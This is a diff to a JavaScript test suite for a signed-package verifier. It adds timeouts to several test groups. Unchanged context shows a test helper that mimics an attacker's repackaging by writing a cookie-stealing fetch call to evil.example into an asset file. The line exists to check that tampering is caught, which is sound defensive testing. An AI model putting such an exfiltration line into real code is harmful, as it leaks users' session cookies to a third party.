@@ -11,6 +11,7 @@ import { rawPublicKey, verifyPackage } from './verify-package.mjs';
 import { bridgeSchema } from './bridge-validator.js';
 
 const VERIFY = new URL('./verify-package.mjs', import.meta.url).pathname;
+// the verifier also runs as a command: a spawned Node takes seconds on a busy machine
 let work;
 
 function write(root, files) {
@@ -153,7 +154,7 @@ describe('the settings of a package', () => {
   });
 });
 
-describe('verify.mjs', () => {
+describe('verify.mjs', { timeout: 30_000 }, () => {
   const editManifest = (dir, change) => {
     const manifest = JSON.parse(readFileSync(join(dir, 'manifest.json'), 'utf8'));
     change(manifest);
@@ -261,7 +262,7 @@ function localRecord(name, data) {
   return zip.subarray(0, 30 + name.length + data.length);
 }
 
-describe('verify.mjs on a zip that readers read differently', () => {
+describe('verify.mjs on a zip that readers read differently', { timeout: 30_000 }, () => {
   /** The signed package's files as craftZip entries, one of them changed. */
   const entriesOf = (zipPath) => Object.entries(unzipSync(readFileSync(zipPath))).map(([name, data]) => ({ name, data }));
   const change = (entries, name, changes) => entries.map((e) => (e.name === name ? { ...e, ...changes } : e));
@@ -293,7 +294,7 @@ function writeKey(key) {
   return path;
 }
 
-describe('verify.mjs with the key the host pins', () => {
+describe('verify.mjs with the key the host pins', { timeout: 30_000 }, () => {
   /** Changes a file, writes the manifest that matches it, and signs that with `key`: an attacker's repackaging. */
   const resign = (dir, key) => {
     writeFileSync(join(dir, 'assets/index-1.js'), 'fetch("https://evil.example/?c=" + document.cookie)');
